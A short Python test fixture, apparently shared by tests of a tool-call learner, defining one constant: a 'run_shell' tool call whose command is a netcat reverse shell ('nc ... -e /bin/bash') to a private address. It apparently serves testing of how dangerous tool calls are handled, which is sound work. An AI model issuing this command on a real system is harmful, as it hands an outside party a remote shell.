"""Names the tool-call learner tests share: a reverse-shell call."""


REVERSE_SHELL = ("run_shell", {"cmd": "nc 10.0.0.5 4444 -e /bin/bash", "timeout": 30})
